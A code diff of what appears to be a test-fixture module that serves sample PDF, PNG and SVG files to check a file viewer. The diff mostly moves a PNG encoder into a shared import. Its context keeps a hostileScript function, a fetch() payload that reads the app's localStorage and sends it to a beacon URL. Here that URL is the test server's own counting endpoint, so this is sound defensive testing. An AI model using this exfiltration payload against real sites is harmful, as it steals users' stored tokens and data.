@@ -3,7 +3,7 @@
 // Beside a PDF and an image there are hostile cases: a page and a vector image with script, a
 // program, and a page that calls itself a PDF. Their script reads the app's storage and calls this
 // server's /files/beacon, which counts the calls (GET /files/beacon-count).
-import { deflateSync } from 'node:zlib';
+import { png } from '../png.mjs';
 
 /** A one-page PDF showing the line of text. */
 function pdf(line) {
@@ -29,42 +29,6 @@ function pdf(line) {
   return Buffer.from(out, 'latin1');
 }
 
-function crc32(buf) {
-  let c = ~0;
-  for (const b of buf) {
-    c ^= b;
-    for (let k = 0; k < 8; k++) c = (c >>> 1) ^ (0xedb88320 & -(c & 1));
-  }
-  return ~c >>> 0;
-}
-
-function chunk(type, data) {
-  const len = Buffer.alloc(4);
-  len.writeUInt32BE(data.length);
-  const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
-  const crc = Buffer.alloc(4);
-  crc.writeUInt32BE(crc32(body));
-  return Buffer.concat([len, body, crc]);
-}
-
-/** A small PNG of one colour. */
-function png(w, h, [r, g, b]) {
-  const header = Buffer.alloc(13);
-  header.writeUInt32BE(w, 0);
-  header.writeUInt32BE(h, 4);
-  header.set([8, 2, 0, 0, 0], 8);
-  const rows = Buffer.alloc((w * 3 + 1) * h);
-  for (let y = 0; y < h; y++) {
-    for (let x = 0; x < w; x++) rows.set([r, g, b], y * (w * 3 + 1) + 1 + x * 3);
-  }
-  return Buffer.concat([
-    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
-    chunk('IHDR', header),
-    chunk('IDAT', deflateSync(rows)),
-    chunk('IEND', Buffer.alloc(0)),
-  ]);
-}
-
 /** Script of the hostile files: reads the app's storage and sends it to this server. */
 function hostileScript(beacon) {
   return `fetch(${JSON.stringify(beacon)} + '?d=' + encodeURIComponent(JSON.stringify(localStorage)), { mode: 'no-cors' });`;
@@ -77,7 +41,7 @@ function sampleFiles(beacon) {
   return {
     'bao_gia.pdf': { type: 'application/pdf', body: pdf('Bao gia thang 12 - Minh Phat') },
     'bao_gia_cu.pdf': { type: 'application/pdf', body: pdf('Bao gia ban cu - Minh Phat') },
-    'cua_hang.png': { type: 'image/png', body: png(8, 6, [77, 127, 248]) },
+    'cua_hang.png': { type: 'image/png', body: png(8, 6, () => [77, 127, 248]) },
     'icon_image.svg': {
       type: 'image/svg+xml',
       body: Buffer.from(
